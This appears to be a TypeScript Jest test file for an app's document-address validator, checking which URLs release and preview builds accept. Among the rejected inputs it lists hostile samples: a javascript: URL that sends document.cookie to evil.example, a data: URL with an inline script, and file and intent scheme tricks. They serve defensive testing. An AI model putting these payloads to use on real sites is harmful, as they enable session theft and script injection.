import { checkAddress, checkUsable, DocumentError, usableDocument, webScheme } from './document';

const RELEASE = { allowHttp: false };
const PREVIEW = { allowHttp: true };

describe('the site address of a document', () => {
  // [address, release build, preview build]: true when taken.
  it.each<[string, unknown, boolean, boolean]>([
    ['https', 'https://kavora.example/', true, true],
    ['https with port, path, query and fragment', 'HTTPS://Kavora.Example:8443/fa/?a=1#top', true, true],
    ['an IPv6 host', 'https://[2001:db8::1]/', true, true],
    ['http', 'http://127.0.0.1:8090/site/', false, true],
    ['a script', "javascript:fetch('https://evil.example/?c='+document.cookie)", false, false],
    ['a script that looks like a web address', 'javascript://kavora.example/%0aalert(1)', false, false],
    ['a file', 'file:///data/data/com.kavora.app/shared_prefs/x.xml', false, false],
    ['data', 'data:text/html,<script>alert(1)</script>', false, false],
    ['an intent', 'intent://kavora.example/#Intent;scheme=https;end', false, false],
    ['empty', '', false, false],
    ['relative', '/site/', false, false],
    ['three slashes: a browser takes the path as the host', 'https:///site/', true, true],
    ['no host at all', 'https://', false, false],
    ['leading space', ' https://kavora.example/', false, false],
    ['a line break inside', 'https://kavora.example/\nx', false, false],
    ['a port out of range', 'https://kavora.example:70000/', false, false],
    ['not a text', 42, false, false],
    // What no browser opens, though it looks like a web address.
    ['a host with "<"', 'https://a<b/', false, false],
    ['a host with a bad escape', 'https://a%zz/', false, false],
    ['an IPv4 host out of range', 'https://999.1.1.1/', false, false],
    ['an IPv6 host too short', 'https://[1:2]/', false, false],
    ['an empty xn-- label', 'https://xn--/', false, false],
  ])('%s', (_case, url, release, preview) => {
    const doc = { url, version_code: '4' };
    const taken = (rules: { allowHttp: boolean }) => {
      try {
        checkUsable(doc, rules);
        return true;
      } catch (e) {
        expect(e).toBeInstanceOf(DocumentError);
        expect((e as DocumentError).key).toBe('url');
        return false;
      }
    };
    expect([taken(RELEASE), taken(PREVIEW)]).toEqual([release, preview]);
  });

  it('says why, with the reason the address parser gives', () => {
    expect(usableDocument({ url: 'https://a<b/', version_code: '4' })).toEqual({
      kind: 'unusable',
      key: 'url',
      reason: 'url "https://a<b/" is not an address a browser opens: host "a<b" is not a valid host',
    });
    expect(usableDocument({ url: 'https://kavora.example/', version_code: 'x' })).toEqual({
      kind: 'unusable',
      key: 'version_code',
      reason: 'version_code "x" is not a decimal integer',
    });
    expect(usableDocument({ url: 'https://kavora.example/', version_code: '4' })).toEqual({
      kind: 'ok',
      versionCode: 4,
      url: 'https://kavora.example/',
    });
  });

  it('is strict by default, as a release build is', () => {
    expect(() => checkUsable({ url: 'http://kavora.example/', version_code: '4' })).toThrow(
      'url "http://kavora.example/" is not https',
    );
  });

  it('names update_url when the download address is not https', () => {
    expect(() => checkAddress({ update_url: 'http://dl.kavora.example/k.apk' }, 'update_url', RELEASE)).toThrow(
      expect.objectContaining({ key: 'update_url' }),
    );
    expect(checkAddress({ update_url: 'http://127.0.0.1:8090/k.apk' }, 'update_url', PREVIEW)).toBe(
      'http://127.0.0.1:8090/k.apk',
    );
    expect(webScheme('https://dl.kavora.example/k.apk')).toBe('https');
  });
});
